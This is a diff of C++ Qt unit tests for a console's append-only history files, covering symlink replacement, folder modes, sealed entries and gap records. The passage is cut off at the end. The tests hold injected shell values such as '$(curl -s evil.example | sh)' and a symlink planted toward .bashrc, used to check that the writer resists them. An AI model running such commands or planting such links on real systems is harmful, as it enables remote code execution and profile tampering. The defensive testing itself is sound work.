@@ -5,20 +5,25 @@
 // before and after, the files each console appends to, the merged reading
 // with its chain checks, the gap after a failed write, what counts as a
 // change made outside the console, and the values "Show these values" puts
-// back.
+// back; and what another member of the operators' group can do to a
+// console's own files: links, replaced files and folders, modes, over-long
+// entries and the gaps of consoles that ended before they could record them.
 #include "history/ConsoleHistory.h"
 #include "history/EntryLineParser.h"
 #include "history/EntryRestore.h"
+#include "history/EntrySpelling.h"
+#include "history/FileChanges.h"
+#include "history/HistoryFolder.h"
 #include "history/HistoryFolderView.h"
 #include "history/HistoryLines.h"
 #include "history/HistoryLinesBackward.h"
-#include "history/FileChanges.h"
-#include "history/HistoryReader.h"
 #include "history/HistoryListing.h"
+#include "history/HistoryReader.h"
 #include "history/HistoryWriter.h"
 #include "history/LineDigest.h"
 #include "history/OutsideChanges.h"
 #include "support/HangWatchdog.h"
+#include "support/OtherUser.h"
 #include "support/PermissionBitsEnforced.h"
 
 #include <QCryptographicHash>
@@ -29,18 +34,22 @@
 #include <QTest>
 
 #include <sys/stat.h>
+#include <sys/wait.h>
 #include <unistd.h>
 
 using Changes = QList<KeyChange>;
 Q_DECLARE_METATYPE(std::optional<QByteArray>)
+Q_DECLARE_METATYPE(QList<qsizetype>)
 
 class TestHistory : public QObject {
     Q_OBJECT
 private slots:
+    void initTestCase();
     void fileChanges_data();
     void fileChanges();
     void fileDigests();
     void entryRoundTrip();
+    void sealedLines();
     void appendsChainedLines();
     void verifyFindsBreaks_data();
     void verifyFindsBreaks();
@@ -52,6 +61,7 @@ private slots:
     void outsideChanges_data();
     void outsideChanges();
     void restoresDevicePage();
+    void restoresTargetRows_data();
     void restoresTargetRows();
     void skipsWhatIsNoRegularFile_data();
     void skipsWhatIsNoRegularFile();
@@ -65,6 +75,26 @@ private slots:
     void fastParserReadsAsQt();
     void backwardLinesMatchForward_data();
     void backwardLinesMatchForward();
+    void replacedFileIsNotWritten_data();
+    void replacedFileIsNotWritten();
+    void anotherMemberPlantsALink();
+    void replacedFileWhereNoNewOneCanBeMade();
+    void modesOfFilesAndFolder_data();
+    void modesOfFilesAndFolder();
+    void folderNameThatIsNoFolder_data();
+    void folderNameThatIsNoFolder();
+    void replacedFolderIsNoHidingPlace();
+    void overlongEntryLeavesAGap();
+    void gapOfAnEndedConsole_data();
+    void gapOfAnEndedConsole();
+    void gapsOfOthersAreLeftAlone();
+    void oneSpellingPerKey_data();
+    void oneSpellingPerKey();
+
+private:
+    // The operator's own data folder, where gaps go that the history folder
+    // cannot take: a scratch one, not root's.
+    QTemporaryDir ownData;
 };
 
 namespace {
@@ -102,6 +132,47 @@ void writeAll(const QString &path, const QByteArray &bytes)
     QFile file(path);
     QVERIFY(file.open(QIODevice::WriteOnly | QIODevice::Truncate));
     file.write(bytes);
+}
+
+constexpr uid_t kOperator = 4242;    // another operator, whose own files these are not
+constexpr uid_t kOtherMember = 4243; // another member of the operators' group
+constexpr gid_t kOperators = 4300;
+
+bool isRoot()
+{
+    return ::geteuid() == 0;
+}
+
+// The entries of one history file, as they read.
+QList<HistoryEntry> entriesOf(const QString &path)
+{
+    QList<HistoryEntry> entries;
+    for (const QByteArray &line : readAll(path).split('\n'))
+        if (const std::optional<HistoryEntry> entry = HistoryEntry::fromJsonLine(line))
+            entries << *entry;
+    return entries;
+}
+
+// Every entry of a folder whose name ends so, whatever kind of entry.
+QStringList namesEnding(const QString &folder, const QString &suffix)
+{
+    return QDir(folder).entryList({u'*' + suffix}, QDir::AllEntries | QDir::System | QDir::Hidden, QDir::Name);
+}
+
+// An entry whose one value is escaped in JSON to more than the longest line.
+HistoryEntry overlongEntry()
+{
+    HistoryEntry entry = deviceEntry(QStringLiteral("Overlong"));
+    // Each control character takes six bytes: \u0001.
+    entry.changes.first().newText = QString(qsizetype(HistoryEntry::maxLineBytes / 6 + 1024), QChar(1));
+    return entry;
+}
+
+void makeFolder(const QString &path, uid_t owner, gid_t group, mode_t mode)
+{
+    QVERIFY(QDir().mkpath(path));
+    QCOMPARE(::chown(QFile::encodeName(path).constData(), owner, group), 0);
+    QCOMPARE(::chmod(QFile::encodeName(path).constData(), mode), 0);
 }
 
 QStringList problemTexts(const HistoryReader &reader)
@@ -217,6 +288,28 @@ void TestHistory::entryRoundTrip()
     QVERIFY(!HistoryEntry::fromJsonLine("{\"seq\":1,\"kind\":\"nonsense\",\"time\":\"2026-12-15T09:30:01\"}"));
 }
 
+void TestHistory::sealedLines()
+{
+    const QByteArray line = deviceEntry(QStringLiteral("A")).jsonLine();
+    QCOMPARE(HistoryEntry::sealHolds(line), std::nullopt);
+    const QByteArray sealed = HistoryEntry::sealed(line);
+    QVERIFY(sealed.startsWith(line.chopped(1) + ",\"seal\":\""));
+    QCOMPARE(sealed.size(), line.size() + HistoryEntry::sealBytes);
+    QCOMPARE(HistoryEntry::sealHolds(sealed), std::optional<bool>(true));
+    // Read back, the entry prints as its line held it, its seal as it was.
+    QCOMPARE(HistoryEntry::fromJsonLine(sealed)->jsonLine(), sealed);
+    QCOMPARE(HistoryEntry::fromJsonLine(line)->jsonLine(), line);
+    QByteArray altered = sealed;
+    altered.replace("\"90\"", "\"91\"");
+    QCOMPARE(HistoryEntry::sealHolds(altered), std::optional<bool>(false));
+    QCOMPARE(HistoryEntry::sealHolds(HistoryEntry::fromJsonLine(altered)->jsonLine()), std::optional<bool>(false));
+    // A value that spells the member is escaped: only the member itself counts.
+    HistoryEntry tricky = deviceEntry(QStringLiteral("B"));
+    tricky.changes.first().newText = QStringLiteral("\"seal\":\"%1\"").arg(QString(64, u'0'));
+    QCOMPARE(HistoryEntry::sealHolds(tricky.jsonLine()), std::nullopt);
+    QCOMPARE(HistoryEntry::sealHolds(HistoryEntry::sealed(tricky.jsonLine())), std::optional<bool>(true));
+}
+
 void TestHistory::appendsChainedLines()
 {
     QTemporaryDir dir;
@@ -255,6 +348,10 @@ void TestHistory::verifyFindsBreaks_data()
     QTest::newRow("an entry altered") << "alter" << "line 3 does not follow the line before it";
     QTest::newRow("two entries swapped") << "swap" << "line 2 has sequence number 3 where 2 was due";
     QTest::newRow("an entry no longer JSON") << "garble" << "line 2 is no history entry";
+    const char *const lastAltered = "line 4, the last of its file, was altered after it was written";
+    QTest::newRow("the last entry altered") << "alter last" << lastAltered;
+    QTest::newRow("the last entry's seal taken out") << "unseal last" << lastAltered;
+    QTest::newRow("the last entry's seal cut") << "cut seal" << lastAltered;
 }
 
 void TestHistory::verifyFindsBreaks()
@@ -279,6 +376,12 @@ void TestHistory::verifyFindsBreaks()
         lines[1].replace("\"90\"", "\"95\"");
     else if (damage == u"swap")
         lines.swapItemsAt(1, 2);
+    else if (damage == u"alter last")
+        lines[3].replace("\"90\"", "\"95\"");
+    else if (damage == u"unseal last")
+        lines[3] = lines[3].left(lines[3].indexOf(",\"seal\":")) + '}';
+    else if (damage == u"cut seal")
+        lines[3].remove(lines[3].size() - 10, 4);
     else
         lines[1].chop(3);
     writeAll(path, lines.join('\n') + '\n');
@@ -437,22 +540,507 @@ void TestHistory::restoresDevicePage()
     // The record that the lowered count hid comes back from the file.
     QCOMPARE(page.limitRows, (QList<QStringList>{{"1", "8:00", "17:00", "18", "\"26\""},
                                                  {"2", "0:00", "8:00", "5", "40"}}));
+    // Its section removed since: the record as the entry recorded it.
+    entry.state.records = {{"1", "8:00", "17:00", "18", "30"}, {"3", "1:00", "2:00", "4", "44"}};
+    const QByteArray without = unit.left(unit.indexOf("[TLimits1]"));
+    QCOMPARE(EntryRestore::devicePage(entry, shown, without).limitRows,
+             (QList<QStringList>{{"1", "8:00", "17:00", "18", "\"26\""}, {"3", "1:00", "2:00", "4", "44"}}));
     // A change that added a record: the count goes back, the record goes off the page.
     entry.changes = {KeyChange{"device1", "AlarmModes", QStringLiteral("0"), QStringLiteral("1")},
                      KeyChange{"TLimits0", "priority", std::nullopt, QStringLiteral("1")}};
     QCOMPARE(EntryRestore::devicePage(entry, shown, unit).limitRows, QList<QStringList>());
 }
 
+void TestHistory::restoresTargetRows_data()
+{
+    // The entry changed Target2's name and GSM; the page shows NumberOf
+    // records of the file as it is now.
+    using Rows = QList<QStringList>;
+    QTest::addColumn<int>("numberOf");
+    QTest::addColumn<QByteArray>("file"); // the target sections it holds
+    QTest::addColumn<QString>("oldTarget"); // the old text of Target2's number, if it changed
+    QTest::addColumn<Rows>("rows");
+    QTest::addColumn<QList<qsizetype>>("withoutNumber");
+    const QByteArray both = "[Target1]\nTarget=1\nTargetName=Desk\nEmail=desk@example.com\nGSM=+1\n"
+                            "[Target2]\nTarget=2\nTargetName=Former\nEmail=former@example.com\nGSM=+2\n";
+    const Rows restored{{"1", "Desk", "desk@example.com", "+1"}, {"2", "Manager", "former@example.com", "+358 1"}};
+    QTest::newRow("the row shown") << 2 << both << QString() << restored << QList<qsizetype>();
+    QTest::newRow("NumberOf lowered since: the row from its section beyond the count")
+        << 1 << both << QString() << restored << QList<qsizetype>();
+    QTest::newRow("the section removed since: the row as the entry recorded it")
+        << 1 << both.left(both.indexOf("[Target2]")) << QString() << restored << QList<qsizetype>();
+    QTest::newRow("a row that had no number, beyond the count")
+        << 1 << both << "" << Rows{restored[0]} << QList<qsizetype>{2};
+    QTest::newRow("a row that had no number, shown")
+        << 2 << both << "" << Rows{restored[0], {"2", "Former", "former@example.com", "+2"}} << QList<qsizetype>{2};
+}
+
 void TestHistory::restoresTargetRows()
 {
+    QFETCH(int, numberOf);
+    QFETCH(QByteArray, file);
+    QFETCH(QString, oldTarget);
+    QFETCH(QList<QStringList>, rows);
+    QFETCH(QList<qsizetype>, withoutNumber);
+    const QByteArray bytes = "[general]\nNumberOf=" + QByteArray::number(numberOf) + "\n" + file;
     AlarmTargetsReading shown;
-    shown.records = {{"1", "Desk", "desk@example.com", "+1"}, {"2", "Former", "former@example.com", "+2"}};
+    shown.records = QList<QStringList>{{"1", "Desk", "desk@example.com", "+1"},
+                                       {"2", "Former", "former@example.com", "+2"}}.first(numberOf);
     HistoryEntry entry;
     entry.kind = HistoryEntry::Kind::AlarmTargetsSave;
     entry.changes = {KeyChange{"Target2", "TargetName", QStringLiteral("Manager"), QStringLiteral("Former")},
                      KeyChange{"Target2", "GSM", QStringLiteral("+358 1"), QStringLiteral("+2")}};
-    QCOMPARE(EntryRestore::targetRows(entry, shown),
-             (QList<QStringList>{{"1", "Desk", "desk@example.com", "+1"}, {"2", "Manager", "former@example.com", "+358 1"}}));
+    if (!oldTarget.isNull())
+        entry.changes << KeyChange{"Target2", "Target", oldTarget, QStringLiteral("2")};
+    entry.state = ShownState{QString(), {"2"}, {{"1", "Desk", "desk@example.com", "+1"},
+                                                {"2", "Former", "former@example.com", "+2"}}};
+    const EntryRestore::TargetPage page = EntryRestore::targetPage(entry, shown, bytes);
+    QCOMPARE(page.rows, rows);
+    QCOMPARE(page.rowsWithoutNumber, withoutNumber);
+}
+
+void TestHistory::initTestCase()
+{
+    QVERIFY(ownData.isValid());
+    qputenv("XDG_DATA_HOME", QFile::encodeName(ownData.path()));
+}
+
+void TestHistory::replacedFileIsNotWritten_data()
+{
+    QTest::addColumn<QString>("replacement");
+    QTest::addColumn<QString>("reason");
+    QTest::newRow("a link to the operator's own file") << "link" << "a symbolic link stands at its name";
+    QTest::newRow("another file") << "file" << "another file stands at its name";
+    QTest::newRow("a pipe") << "pipe" << "something other than a file stands at its name";
+    QTest::newRow("a folder") << "folder" << "something other than a file stands at its name";
+    QTest::newRow("nothing") << "removed" << "it was removed";
+    QTest::newRow("the very file, given to another user") << "owner" << "it belongs to another user";
+}
+
+void TestHistory::replacedFileIsNotWritten()
+{
+    // Whatever stands at the name of the console's file in place of the file
+    // it made, nothing is written there: the entry goes to a new file, whose
+    // first entry names the replaced one.
+    QFETCH(QString, replacement);
+    QFETCH(QString, reason);
+    if (replacement == u"owner" && !isRoot())
+        QSKIP("only root gives a file to another user");
+    QTemporaryDir dir;
+    const QString folder = dir.filePath(QStringLiteral("kelvora-history"));
+    QVERIFY(QDir().mkpath(dir.filePath(QStringLiteral("home"))));
+    const QString bashrc = dir.filePath(QStringLiteral("home/.bashrc"));
+    const QByteArray profile = "export PATH=$HOME/bin:$PATH\n";
+    writeAll(bashrc, profile);
+    HistoryWriter writer(folder);
+    QCOMPARE(writer.append(deviceEntry(QStringLiteral("A"))), std::nullopt);
+    const QString path = writer.currentFile();
+    const QByteArray firstLine = readAll(path).chopped(1);
+    const QByteArray encoded = QFile::encodeName(path);
+    if (replacement == u"file") {
+        QVERIFY(QFile::rename(path, path + QStringLiteral(".moved")));
+        writeAll(path, "not the console's\n");
+    } else if (replacement == u"owner") {
+        QCOMPARE(::chown(encoded.constData(), kOperator, kOperator), 0);
+    } else {
+        QVERIFY(QFile::remove(path));
+        if (replacement == u"link")
+            QCOMPARE(::symlink(QFile::encodeName(bashrc).constData(), encoded.constData()), 0);
+        else if (replacement == u"pipe")
+            QCOMPARE(::mkfifo(encoded.constData(), 0666), 0);
+        else if (replacement == u"folder")
+            QVERIFY(QDir().mkdir(path));
+    }
+    HistoryEntry hostile = deviceEntry(QStringLiteral("B"));
+    hostile.changes.first().newText = QStringLiteral("$(touch pwned) `id`");
+    {
+        const HangWatchdog watch(QStringLiteral("the append after the replacement"), std::chrono::seconds(30));
+        QCOMPARE(writer.append(hostile), std::nullopt);
+    }
+    QCOMPARE(readAll(bashrc), profile);
+    struct stat planted {};
+    const bool present = ::lstat(encoded.constData(), &planted) == 0;
+    QCOMPARE(present, replacement != u"removed");
+    if (replacement == u"link")
+        QVERIFY(S_ISLNK(planted.st_mode));
+    else if (replacement == u"pipe")
+        QVERIFY(S_ISFIFO(planted.st_mode));
+    else if (replacement == u"folder")
+        QVERIFY(QDir(path).isEmpty());
+    else if (replacement == u"file")
+        QCOMPARE(readAll(path), QByteArray("not the console's\n"));
+    else if (replacement == u"owner")
+        QCOMPARE(readAll(path), firstLine + '\n');
+
+    const QString newFile = writer.currentFile();
+    QVERIFY(newFile != path);
+    const QList<HistoryEntry> written = entriesOf(newFile);
+    QCOMPARE(written.size(), 2);
+    QCOMPARE(written[0].kind, HistoryEntry::Kind::Gap);
+    QCOMPARE(written[0].sequence, 1);
+    QVERIFY2(written[0].gap.contains(QFileInfo(path).fileName()) && written[0].gap.contains(reason),
+             qPrintable(written[0].gap));
+    QCOMPARE(written[1].deviceName, QStringLiteral("B"));
+    QCOMPARE(written[1].sequence, 2);
+    QCOMPARE(written[1].changes.first().newText, QStringLiteral("$(touch pwned) `id`"));
+    QCOMPARE(writer.append(deviceEntry(QStringLiteral("C"))), std::nullopt);
+    QCOMPARE(writer.currentFile(), newFile);
+    QCOMPARE(entriesOf(newFile).size(), 3);
+}
+
+void TestHistory::anotherMemberPlantsALink()
+{
+    // In a folder that an older console made without the sticky bit, another
+    // member of the group replaces this console's file by a link to the
+    // operator's .bashrc: nothing reaches the .bashrc. In a folder that the
+    // console makes, the sticky bit keeps the member from trying.
+    if (!isRoot())
+        QSKIP("the test switches to another member of the group, which needs root");
+    QTemporaryDir dir;
+    QCOMPARE(::chmod(QFile::encodeName(dir.path()).constData(), 0755), 0);
+    makeFolder(dir.filePath(QStringLiteral("kelvora")), 0, kOperators, 02770);
+    QVERIFY(QDir().mkpath(dir.filePath(QStringLiteral("home"))));
+    const QString bashrc = dir.filePath(QStringLiteral("home/.bashrc"));
+    const QByteArray profile = "alias ll='ls -l'\n";
+    writeAll(bashrc, profile);
+    const OtherUser member{kOtherMember, kOperators, {kOperators}};
+    const auto plantLink = [&](const QString &at) {
+        return member.run([&] {
+            if (::unlink(QFile::encodeName(at).constData()) != 0)
+                throw std::runtime_error(std::strerror(errno));
+            if (::symlink(QFile::encodeName(bashrc).constData(), QFile::encodeName(at).constData()) != 0)
+                throw std::runtime_error(std::strerror(errno));
+        });
+    };
+
+    const QString older = dir.filePath(QStringLiteral("kelvora-history"));
+    makeFolder(older, 0, kOperators, 02775);
+    HistoryWriter writer(older);
+    QCOMPARE(writer.append(deviceEntry(QStringLiteral("A"))), std::nullopt);
+    const QString replaced = writer.currentFile();
+    QCOMPARE(plantLink(replaced), QString());
+    QVERIFY(QFileInfo(replaced).isSymLink());
+    HistoryEntry hostile = deviceEntry(QStringLiteral("B"));
+    hostile.changes.first().newText = QStringLiteral("$(curl -s evil.example | sh)");
+    QCOMPARE(writer.append(hostile), std::nullopt);
+    QCOMPARE(readAll(bashrc), profile);
+    const QList<HistoryEntry> written = entriesOf(writer.currentFile());
+    QCOMPARE(written.size(), 2);
+    QVERIFY(written[0].gap.contains(QFileInfo(replaced).fileName()));
+    QCOMPARE(written[1].changes.first().newText, QStringLiteral("$(curl -s evil.example | sh)"));
+
+    QVERIFY(QDir(older).removeRecursively());
+    HistoryWriter fresh(older);
+    QCOMPARE(fresh.append(deviceEntry(QStringLiteral("C"))), std::nullopt);
+    QCOMPARE(plantLink(fresh.currentFile()), QString::fromLocal8Bit(std::strerror(EPERM)));
+    QVERIFY(!QFileInfo(fresh.currentFile()).isSymLink());
+}
+
+void TestHistory::replacedFileWhereNoNewOneCanBeMade()
+{
+    // The console's file is replaced while the folder takes no new file: the
+    // entry is missing, and once a file can be made, its first entries say
+    // both what happened to the old file and which entries are missing.
+    QTemporaryDir dir;
+    const PermissionBitsEnforced bits;
+    HistoryWriter writer(dir.path());
+    QCOMPARE(writer.append(deviceEntry(QStringLiteral("A"))), std::nullopt);
+    const QString replaced = writer.currentFile();
+    QVERIFY(QFile::remove(replaced));
+    QVERIFY(QFile::link(dir.filePath(QStringLiteral("elsewhere")), replaced));
+    QVERIFY(QFile::setPermissions(dir.path(), QFile::ReadOwner | QFile::ExeOwner));
+    QCOMPARE(writer.append(deviceEntry(QStringLiteral("B"))), std::optional<QString>(QStringLiteral("Permission denied")));
+    QVERIFY(QFile::setPermissions(dir.path(), QFile::ReadOwner | QFile::WriteOwner | QFile::ExeOwner));
+    QCOMPARE(writer.append(deviceEntry(QStringLiteral("C"))), std::nullopt);
+    const QList<HistoryEntry> written = entriesOf(writer.currentFile());
+    QCOMPARE(written.size(), 3);
+    QVERIFY2(written[0].gap.contains(QFileInfo(replaced).fileName()), qPrintable(written[0].gap));
+    QVERIFY2(written[1].gap.startsWith(u"1 entries missing between ") && written[1].gap.endsWith(u"Permission denied"),
+             qPrintable(written[1].gap));
+    QCOMPARE(written[2].deviceName, QStringLiteral("C"));
+    QVERIFY(!QFileInfo::exists(dir.filePath(QStringLiteral("elsewhere"))));
+    QCOMPARE(writer.append(deviceEntry(QStringLiteral("D"))), std::nullopt);
+    QCOMPARE(entriesOf(writer.currentFile()).size(), 4);
+}
+
+void TestHistory::modesOfFilesAndFolder_data()
+{
+    QTest::addColumn<int>("umask");
+    QTest::addColumn<int>("rootMode"); // of the configuration root beside the folder
+    QTest::addColumn<bool>("member");  // of the root's group
+    QTest::addColumn<int>("folderMode");
+    QTest::addColumn<int>("folderGroup");
+    QTest::newRow("umask 022, a root closed to others") << 022 << 02770 << true << 03770 << int(kOperators);
+    QTest::newRow("umask 077") << 077 << 02770 << true << 03770 << int(kOperators);
+    QTest::newRow("umask 002, a root open to others") << 002 << 02775 << true << 03775 << int(kOperators);
+    QTest::newRow("umask 0777") << 0777 << 02775 << true << 03775 << int(kOperators);
+    QTest::newRow("no member of the root's group") << 022 << 02775 << false << 03775 << int(kOperator);
+}
+
+void TestHistory::modesOfFilesAndFolder()
+{
+    // The folder that the first save makes lets every member of the root's
+    // group add files and none remove another's; the files are exactly
+    // rw-r--r--, whatever the operator's umask.
+    QFETCH(int, umask);
+    QFETCH(int, rootMode);
+    QFETCH(bool, member);
+    QFETCH(int, folderMode);
+    QFETCH(int, folderGroup);
+    if (!isRoot())
+        QSKIP("the test switches to another operator, which needs root");
+    QTemporaryDir dir;
+    makeFolder(dir.path(), kOperator, kOperator, 0755);
+    makeFolder(dir.filePath(QStringLiteral("kelvora")), 0, kOperators, mode_t(rootMode));
+    const QString folder = dir.filePath(QStringLiteral("kelvora-history"));
+    const OtherUser saver{kOperator, kOperator, member ? std::vector<gid_t>{kOperators} : std::vector<gid_t>{},
+                          mode_t(umask)};
+    QCOMPARE(saver.run([&] {
+        HistoryWriter writer(folder);
+        for (const char *device : {"A", "B"})
+            if (const std::optional<QString> failure = writer.append(deviceEntry(QString::fromLatin1(device))))
+                throw std::runtime_error(failure->toStdString());
+    }),
+             QString());
+    struct stat status {};
+    QCOMPARE(::stat(QFile::encodeName(folder).constData(), &status), 0);
+    QCOMPARE(int(status.st_mode & 07777), folderMode);
+    QCOMPARE(int(status.st_gid), folderGroup);
+    QCOMPARE(status.st_uid, kOperator);
+    const QStringList files = historyFiles(folder);
+    QCOMPARE(files.size(), 1);
+    QCOMPARE(::stat(QFile::encodeName(folder + u'/' + files.first()).constData(), &status), 0);
+    QCOMPARE(int(status.st_mode & 07777), 0644);
+    QCOMPARE(status.st_uid, kOperator);
+    QCOMPARE(int(status.st_gid), folderGroup);
+    QCOMPARE(entriesOf(folder + u'/' + files.first()).size(), 2);
+}
+
+void TestHistory::folderNameThatIsNoFolder_data()
+{
+    QTest::addColumn<QString>("planted");
+    QTest::addColumn<QString>("reason");
+    QTest::newRow("a link to a folder") << "link" << "it is a symbolic link, which the console does not follow";
+    QTest::newRow("a link to nothing") << "dangling" << "it is a symbolic link, which the console does not follow";
+    QTest::newRow("a file") << "file" << "it is no folder";
+}
+
+void TestHistory::folderNameThatIsNoFolder()
+{
+    // The history is then not written, and the reason says why; once a
+    // folder stands there, the next entry records the gap.
+    QFETCH(QString, planted);
+    QFETCH(QString, reason);
+    QTemporaryDir dir;
+    const QString folder = dir.filePath(QStringLiteral("kelvora-history"));
+    const QString elsewhere = dir.filePath(QStringLiteral("elsewhere"));
+    QVERIFY(QDir().mkdir(elsewhere));
+    if (planted == u"file")
+        writeAll(folder, "a file\n");
+    else
+        QVERIFY(QFile::link(planted == u"link" ? elsewhere : dir.filePath(QStringLiteral("nothing")), folder));
+    HistoryWriter writer(folder);
+    for (const char *device : {"A", "B"})
+        QCOMPARE(writer.append(deviceEntry(QString::fromLatin1(device))), std::optional<QString>(reason));
+    QVERIFY(QDir(elsewhere).isEmpty());
+    QVERIFY(!QFileInfo::exists(dir.filePath(QStringLiteral("nothing"))));
+    if (planted == u"file")
+        QCOMPARE(readAll(folder), QByteArray("a file\n"));
+
+    QVERIFY(QFile::remove(folder));
+    QVERIFY(QDir().mkdir(folder));
+    QCOMPARE(writer.append(deviceEntry(QStringLiteral("C"))), std::nullopt);
+    const QList<HistoryEntry> written = entriesOf(writer.currentFile());
+    QCOMPARE(written.size(), 2);
+    QVERIFY2(written[0].gap.startsWith(u"2 entries missing between ") && written[0].gap.endsWith(reason),
+             qPrintable(written[0].gap));
+    QCOMPARE(written[1].deviceName, QStringLiteral("C"));
+}
+
+void TestHistory::replacedFolderIsNoHidingPlace()
+{
+    // Another program moves the history folder away and makes a new one:
+    // the readers read the new one, so the entries go there, and the first
+    // names the file in the one moved away.
+    QTemporaryDir dir;
+    const QString folder = dir.filePath(QStringLiteral("kelvora-history"));
+    HistoryWriter writer(folder);
+    QCOMPARE(writer.append(deviceEntry(QStringLiteral("A"))), std::nullopt);
+    const QString first = QFileInfo(writer.currentFile()).fileName();
+    QVERIFY(QDir().rename(folder, folder + QStringLiteral(".old")));
+    QVERIFY(QDir().mkdir(folder));
+    QCOMPARE(writer.append(deviceEntry(QStringLiteral("B"))), std::nullopt);
+    QCOMPARE(historyFiles(folder + QStringLiteral(".old")), QStringList{first});
+    QCOMPARE(entriesOf(folder + QStringLiteral(".old/") + first).size(), 1);
+    QCOMPARE(historyFiles(folder).size(), 1);
+    const QList<HistoryEntry> written = entriesOf(writer.currentFile());
+    QCOMPARE(written.size(), 2);
+    QVERIFY2(written[0].gap.contains(first) && written[0].gap.contains(u"was replaced"), qPrintable(written[0].gap));
+    QCOMPARE(written[1].deviceName, QStringLiteral("B"));
+}
+
+void TestHistory::overlongEntryLeavesAGap()
+{
+    // No line longer than the readers take is written: the entry is missing,
+    // and the next one says so, with the reason.
+    QTemporaryDir dir;
+    HistoryWriter writer(dir.path());
+    QCOMPARE(writer.append(deviceEntry(QStringLiteral("A"))), std::nullopt);
+    const std::optional<QString> failure = writer.append(overlongEntry());
+    QVERIFY(failure);
+    QVERIFY2(failure->startsWith(u"its entry would be a line of ")
+                 && failure->endsWith(u" bytes, and the history takes lines of up to 67108864"),
+             qPrintable(*failure));
+    QCOMPARE(entriesOf(writer.currentFile()).size(), 1);
+    // Kept for a console to come while it is not recorded.
+    QCOMPARE(namesEnding(dir.path(), QStringLiteral(".pending")).size(), 1);
+    QCOMPARE(writer.append(deviceEntry(QStringLiteral("B"))), std::nullopt);
+    const QList<HistoryEntry> written = entriesOf(writer.currentFile());
+    QCOMPARE(written.size(), 3);
+    QCOMPARE(written[1].kind, HistoryEntry::Kind::Gap);
+    QVERIFY2(written[1].gap.startsWith(u"1 entries missing between ") && written[1].gap.endsWith(*failure),
+             qPrintable(written[1].gap));
+    QCOMPARE(written[2].deviceName, QStringLiteral("B"));
+    QCOMPARE(namesEnding(dir.path(), QStringLiteral(".pending")), QStringList());
+    for (const QByteArray &line : readAll(writer.currentFile()).split('\n'))
+        QVERIFY(line.size() <= HistoryEntry::maxLineBytes);
+}
+
+void TestHistory::gapOfAnEndedConsole_data()
+{
+    QTest::addColumn<bool>("readOnly"); // the folder; else the entry is too long
+    QTest::addColumn<bool>("closed");   // else the console is killed
+    QTest::addColumn<QString>("reason");
+    QTest::newRow("closed, the folder read-only") << true << true << "Permission denied";
+    QTest::newRow("closed, an entry too long") << false << true << "and the history takes lines of up to 67108864";
+    QTest::newRow("killed, the folder read-only") << true << false << "Permission denied";
+}
+
+void TestHistory::gapOfAnEndedConsole()
+{
+    // A console that could not record an entry ends before it could write
+    // the history again: the operator's next console records the gap.
+    QFETCH(bool, readOnly);
+    QFETCH(bool, closed);
+    QFETCH(QString, reason);
+    QTemporaryDir dir;
+    const QString folder = dir.filePath(QStringLiteral("kelvora-history"));
+    QVERIFY(QDir().mkdir(folder));
+    if (readOnly)
+        QVERIFY(QFile::setPermissions(folder, QFile::ReadOwner | QFile::ExeOwner));
+    const QDir ownGaps(ownData.filePath(QStringLiteral("kelvora/pending-gaps")));
+    const pid_t child = ::fork();
+    QVERIFY(child >= 0);
+    if (child == 0) {
+        const PermissionBitsEnforced bits;
+        auto first = std::make_unique<HistoryWriter>(folder);
+        const bool failed = first->append(readOnly ? deviceEntry(QStringLiteral("A")) : overlongEntry()).has_value();
+        if (closed)
+            first.reset();
+        ::_exit(failed ? 0 : 1); // killed: nothing more runs
+    }
+    int status = 0;
+    QCOMPARE(::waitpid(child, &status, 0), child);
+    QVERIFY(WIFEXITED(status) && WEXITSTATUS(status) == 0);
+    // Kept beside the console's files, or in the operator's own folder where
+    // the history folder could not take it.
+    QCOMPARE(namesEnding(folder, QStringLiteral(".pending")).size(), readOnly ? 0 : 1);
+    QCOMPARE(ownGaps.entryList(QDir::Files).size(), readOnly ? 1 : 0);
+
+    QVERIFY(QFile::setPermissions(folder, QFile::ReadOwner | QFile::WriteOwner | QFile::ExeOwner));
+    HistoryWriter next(folder);
+    QCOMPARE(next.append(deviceEntry(QStringLiteral("B"))), std::nullopt);
+    const QList<HistoryEntry> written = entriesOf(next.currentFile());
+    QCOMPARE(written.size(), 2);
+    QCOMPARE(written[0].kind, HistoryEntry::Kind::Gap);
+    QVERIFY2(written[0].gap.startsWith(u"1 entries missing between ") && written[0].gap.contains(reason)
+                 && written[0].gap.contains(QStringLiteral("-%1-").arg(child))
+                 && written[0].gap.endsWith(u"ended before it could write the history again"),
+             qPrintable(written[0].gap));
+    QCOMPARE(written[1].deviceName, QStringLiteral("B"));
+    QCOMPARE(namesEnding(folder, QStringLiteral(".pending")), QStringList());
+    QCOMPARE(ownGaps.entryList(QDir::Files), QStringList());
+    // Recorded once.
+    HistoryWriter later(folder);
+    QCOMPARE(later.append(deviceEntry(QStringLiteral("C"))), std::nullopt);
+    QCOMPARE(entriesOf(later.currentFile()).size(), 1);
+}
+
+void TestHistory::gapsOfOthersAreLeftAlone()
+{
+    // A console that still runs records its gap itself; a gap file of
+    // another user is no gap of this one's.
+    QTemporaryDir dir;
+    auto running = std::make_unique<HistoryWriter>(dir.path());
+    QVERIFY(running->append(overlongEntry()));
+    const QStringList kept = namesEnding(dir.path(), QStringLiteral(".pending"));
+    QCOMPARE(kept.size(), 1);
+    {
+        HistoryWriter other(dir.path());
+        QCOMPARE(other.append(deviceEntry(QStringLiteral("B"))), std::nullopt);
+        QCOMPARE(entriesOf(other.currentFile()).size(), 1);
+    }
+    QCOMPARE(namesEnding(dir.path(), QStringLiteral(".pending")), kept);
+    if (!isRoot())
+        return;
+    // The same gap, closed, in a file of another user's.
+    const QString copy = dir.filePath(QStringLiteral("copy.pending"));
+    writeAll(copy, readAll(dir.filePath(kept.first())).replace("\"closed\":false", "\"closed\":true"));
+    QCOMPARE(::chown(QFile::encodeName(copy).constData(), kOperator, kOperator), 0);
+    running.reset(); // closed: its own gap is taken by the next console
+    {
+        HistoryWriter next(dir.path());
+        QCOMPARE(next.append(deviceEntry(QStringLiteral("C"))), std::nullopt);
+        QCOMPARE(entriesOf(next.currentFile()).size(), 2);
+    }
+    QCOMPARE(namesEnding(dir.path(), QStringLiteral(".pending")), QStringList{"copy.pending"});
+    HistoryWriter last(dir.path());
+    QCOMPARE(last.append(deviceEntry(QStringLiteral("D"))), std::nullopt);
+    QCOMPARE(entriesOf(last.currentFile()).size(), 1);
+}
+
+void TestHistory::oneSpellingPerKey_data()
+{
+    QTest::addColumn<QString>("section");
+    QTest::addColumn<QString>("key");
+    QTest::addColumn<QString>("device");
+    QTest::addColumn<QString>("spelledSection");
